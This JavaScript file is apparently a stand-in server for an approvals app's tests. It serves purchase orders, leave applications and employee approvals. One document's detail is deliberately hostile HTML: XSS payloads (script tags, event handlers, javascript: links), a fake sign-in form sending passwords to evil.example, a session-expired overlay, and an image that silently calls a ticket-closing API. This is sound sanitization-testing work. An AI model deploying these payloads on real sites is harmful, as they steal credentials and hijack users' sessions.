// Approvals: the kinds of documents waiting with their documents (several kinds and
// stages), each document's HTML detail (tables, headings, images from the stand-in's own
// "/Content/", one document whose detail is hostile markup for the tests), the month's
// leave applications and the employees waiting for approval. Decisions are kept in
// ctx.state.approvals.decisions and take the item off its list; tests script other
// replies through /standin/script.

const KINDS = [
  { DocId: 1, DocType: 'Purchase Order' },
  { DocId: 2, DocType: 'Material Transfer' },
  { DocId: 3, DocType: 'Expense Claim' },
];

/**
 * Pairs a list row with its kind. `DocId` stays outside `row`, so it serves for filtering and is
 * not sent with the row; `o` is spread last and overrides the defaults, which allow both
 * decisions.
 */
const doc = (DocId, TransId, Descr, o = {}) => ({
  DocId,
  row: {
    TransId, Descr, HasApprove: true, HasRevoke: true, IsEnable: true, HasRemarks: true,
    ApproveTitle: 'Approve', RevokeTitle: 'Revoke', ...o,
  },
});

/**
 * Builds new objects on each call, so removing decided documents cannot spoil the list that a
 * reset brings back. The rows cover changed button titles, a disabled row, missing decisions and a
 * null description.
 */
function documents() {
  return [
    doc(1, 4101, 'PO-4101 Crescent Electronics: 12 LED TV 43", PKR 1,020,000'),
    doc(1, 4102, 'PO-4102 Indus Appliances: 30 washing machines, PKR 1,650,000', { ApproveTitle: 'Verify', RevokeTitle: 'Reject' }),
    doc(1, 4103, 'PO-4103 Ravi Traders: 8 refrigerators (waiting for the finance stage)', { IsEnable: false }),
    doc(1, 4104, 'PO-4104 Margalla Mobiles: 50 handsets', { HasRevoke: false }),
    doc(2, 4201, 'MTR-4201 Lahore Township to Karachi Gulberg: 6 air conditioners'),
    doc(2, 4202, 'MTR-4202 Central Warehouse to Islamabad GT Road: 40 fans', { HasApprove: false, HasRevoke: false }),
    doc(2, 4204, null),
    doc(3, 4301, 'EXP-4301 Generator fuel for December, PKR 48,500'),
    doc(3, 4303, 'EXP-4303 Vendor quotation (imported document)'),
  ];
}

/**
 * Numbers the rows from 1 and puts seven given cells after the number, to match the eight
 * headings. Cells go in as HTML, without escaping.
 */
const WIDE_TABLE = (rows) =>
  '<table><tr><th>#</th><th>Item</th><th>Model</th><th>Qty</th><th>Rate</th><th>Amount</th><th>Warehouse</th><th>Remarks</th></tr>' +
  rows.map((r, i) => `<tr><td>${i + 1}</td>${r.map((c) => `<td>${c}</td>`).join('')}</tr>`).join('') +
  '</table>';

function detailHtml(docId, transId) {
  // The document with the null description also has an empty detail.
  if (transId === 4204) return '';
  // The scripts and handlers that write to `window.pwned` add a label of their own, such as 'h3'
  // or 'onerror', so a test can tell which of them ran.
  if (transId === 4303) {
    return (
      '<h3 onclick="window.pwned=(window.pwned||[]).concat(\'h3\')">Vendor quotation</h3>' +
      // a picture address that is a request to the server's API, with the viewer's cookie
      '<img src="/api/Mapi/CloseTicket?TicketId=9001&Response=closed&Status=C&UserId=21" alt="Quotation stamp" width="64" height="64">' +
      '<script>window.pwned=(window.pwned||[]).concat("script")</script>' +
      '<img src="x" onerror="window.pwned=(window.pwned||[]).concat(\'onerror\')">' +
      '<a href="javascript:window.pwned=(window.pwned||[]).concat(\'link\')">Open quotation</a>' +
      '<iframe src="https://evil.example/frame"></iframe><object data="https://evil.example/x.swf"></object>' +
      '<svg onload="window.pwned=(window.pwned||[]).concat(\'svg\')"><script>window.pwned=(window.pwned||[]).concat("svgscript")</script></svg>' +
      '<style>table{background:url(javascript:alert(1))} td{width:expression(alert(2))}</style>' +
      '<form action="https://evil.example/steal"><input name="password" placeholder="Password"><button>Send</button></form>' +
      '<div style="position:fixed;inset:0;background:#fff;z-index:99999">Session expired, sign in again</div>' +
      '<table onmouseover="window.pwned=(window.pwned||[]).concat(\'table\')"><tr><th>Vendor</th><th>Amount</th></tr>' +
      '<tr><td onclick="window.pwned=(window.pwned||[]).concat(\'td\')">Kohinoor Supplies</td><td>PKR 48,500</td></tr></table>'
    );
  }
  // Kind 2 with document 4201 gives the heading 'Material Transfer 4201'; a kind not in KINDS
  // falls back to 'Document'.
  const kind = KINDS.find((k) => k.DocId === docId)?.DocType ?? 'Document';
  return (
    `<h3>${kind} ${transId}</h3>` +
    '<img src="/Content/EmpImg/5101.jpg" alt="Prepared by" width="64" height="64">' +
    '<img src="https://cdn.example.invalid/logo.png" alt="Outside logo">' +
    '<img src="/Content/DocImg/missing.jpg" alt="Stamp">' +
    '<h5>Prepared by the branch manager of Lahore Township after the physical count of the showroom and the store, checked by the area manager and sent on for the approval of the head office with the quotations attached</h5>' +
    '<p>Status: <b>waiting for your decision</b></p>' +
    WIDE_TABLE([
      ['LED TV 43"', 'Orient 43OT', '12', '85,000', '1,020,000', 'Central Warehouse Lahore', 'urgent for the sale'],
      ['Washing machine', 'Haier HWM-85', '4', '55,000', '220,000', 'Central Warehouse Lahore', ''],
    ]) +
    '<ul><li>Delivery within 7 days</li><li>Payment against invoice</li></ul>'
  );
}

function leaves(date) {
  // Puts the leaves in the requested month: '2026-05-01' gives '2026-05-', and day '08' then
  // becomes 2026-05-08T00:00:00. A date that is not the first of a month falls back to December
  // 2026.
  const month = /^\d{4}-\d{2}-01$/.test(date) ? date.slice(0, 8) : '2026-12-';
  const l = (LeaveId, EmpId, EmpName, DeptName, DesgName, LeaveType, from, to, LeaveReason) => ({
    DeptName, DesgName, EmpId, LeaveId, EmpName, LeaveType,
    LeaveFromDate: `${month}${from}T00:00:00`, LeaveToDate: `${month}${to}T00:00:00`, LeaveReason,
  });
  return [
    l(701, 5101, 'Ayesha Rahman', 'Sales', 'Branch Manager', 'Casual Leave', '08', '09', 'Family wedding'),
    l(702, 5102, 'Bilal Qureshi', 'Recovery', 'Recovery Officer', 'Sick Leave', '11', '13', 'Fever'),
    l(703, 5103, 'Sana Malik', 'Sales', 'Trainee', 'Annual Leave', '20', '27', 'Travelling to Skardu with the family'),
    l(704, 5199, 'Danish Iqbal', 'Accounts', 'Cashier', 'Casual Leave', '15', '15', 'Bank work'),
  ];
}

/**
 * The null checks stand for answers not given, beside 'Yes' and 'No'.
 */
function employees() {
  const e = (EmpId, EmpName, DeptName, DesgName, Level, MarketVerification, PoliceVerification, IsZakat) => ({
    EmpId, EmpName, DeptName, DesgName, TransDate: '2026-12-01T10:00:00', Level, MarketVerification, PoliceVerification, IsZakat,
  });
  return [
    e(5103, 'Sana Malik', 'Sales', 'Trainee', 1, 'Yes', 'No', 'Yes'),
    e(5105, 'Hamza Sheikh', 'Recovery', 'Recovery Officer', 2, 'No', 'Yes', null),
    e(5106, 'Mehwish Anwar', 'Accounts', 'Cashier', 1, null, null, 'No'),
  ];
}

/**
 * `$raw` carries the body as finished text, here JSON, together with the status.
 */
const badRequest = () => ({ $raw: JSON.stringify({ Message: 'The request is invalid.' }), status: 400 });
/**
 * Query values are text: '12' and '-3' pass, while '', '1.5' and a missing value do not.
 */
const isWhole = (v) => typeof v === 'string' && /^-?\d+$/.test(v);

export default function (api, ctx) {
  // `leaves` starts as null, not as an empty list, because its month is known only when the first
  // request brings a date.
  const fresh = () => ({ documents: documents(), leaves: null, employees: employees(), decisions: [] });
  ctx.state.approvals = fresh();
  ctx.onReset(() => {
    ctx.state.approvals = fresh();
  });
  // Looks the state up at call time. A reset puts a new object in its place, and handlers that had
  // kept the old one would go on changing that.
  const st = () => ctx.state.approvals;

  // Counts what is still waiting: 4, 3 and 2 documents at the start. A kind whose last document is
  // decided drops out of the summary.
  api.get('GetApprovalSummary', async () =>
    KINDS.map((k) => ({ ...k, NoOfDoc: st().documents.filter((d) => d.DocId === k.DocId).length })).filter((k) => k.NoOfDoc > 0),
  );

  api.get('GetApproval', async (req) => {
    if (!isWhole(req.query.DocId)) return badRequest();
    // A whole number that matches no kind gives an empty list, not an error.
    return st().documents.filter((d) => d.DocId === Number(req.query.DocId)).map((d) => d.row);
  });

  api.post('SaveApproval', async (req) => {
    const q = req.query;
    // Remarks must be present in the query but may be empty.
    if (!isWhole(q.DocId) || !isWhole(q.TransId) || (q.Status !== 'A' && q.Status !== 'R') || q.Remarks === undefined) return badRequest();
    const i = st().documents.findIndex((d) => d.DocId === Number(q.DocId) && d.row.TransId === Number(q.TransId));
    // A document already decided is off the list, so deciding it a second time answers false and
    // records nothing.
    if (i < 0) return { $raw: 'false' };
    st().documents.splice(i, 1);
    // The query is kept as it came, so ids in the decisions are text, not numbers.
    st().decisions.push({ endpoint: 'SaveApproval', ...q });
    return { $raw: 'true' };
  });

  api.get('GetApprovalDetail', async (req) => {
    const q = req.query;
    if (!isWhole(q.DocId) || !isWhole(q.TransId)) return badRequest();
    // The detail is built from the ids alone, without a look at the waiting list, so it can still
    // be read after a decision.
    return { $raw: detailHtml(Number(q.DocId), Number(q.TransId)), contentType: 'text/html; charset=utf-8' };
  });

  api.get('GetBranchLeaves', async (req) => {
    const q = req.query;
    if (q.LocId !== '0' || !isWhole(q.UserId) || typeof q.date !== 'string') return badRequest();
    // The first request fixes the month until the next reset. Building the list again on later
    // requests would bring back leaves already decided.
    if (st().leaves === null) st().leaves = leaves(q.date);
    return st().leaves;
  });

  api.post('ApproveRejectLeave', async (req) => {
    const q = req.query;
    if (!isWhole(q.LeaveId) || (q.IsApproved !== 'true' && q.IsApproved !== 'false') || !isWhole(q.UserId)) return badRequest();
    // Before the first GetBranchLeaves there is no list, so a decision finds nothing and answers
    // false.
    const list = st().leaves ?? [];
    const i = list.findIndex((l) => l.LeaveId === Number(q.LeaveId));
    if (i < 0) return { $raw: 'false' };
    list.splice(i, 1);
    st().decisions.push({ endpoint: 'ApproveRejectLeave', ...q });
    return { $raw: 'true' };
  });

  api.get('GetEmpForApproval', async () => st().employees);

  api.post('SaveEmpApproval', async (req) => {
    const q = req.query;
    if (!isWhole(q.TransId) || !isWhole(q.Level) || !['A', 'R'].includes(q.Status)) return badRequest();
    // `TransId` carries the employee's EmpId here. `Level` must be a whole number but plays no
    // part in the match; it is just kept with the decision.
    const i = st().employees.findIndex((e) => e.EmpId === Number(q.TransId));
    if (i < 0) return { $raw: 'Employee not found' };
    st().employees.splice(i, 1);
    st().decisions.push({ endpoint: 'SaveEmpApproval', ...q });
    // This endpoint answers in words, not true or false, so a caller has to read the text to tell
    // success from 'Employee not found'.
    return { $raw: 'Save successfully', contentType: 'text/plain; charset=utf-8' };
  });
}
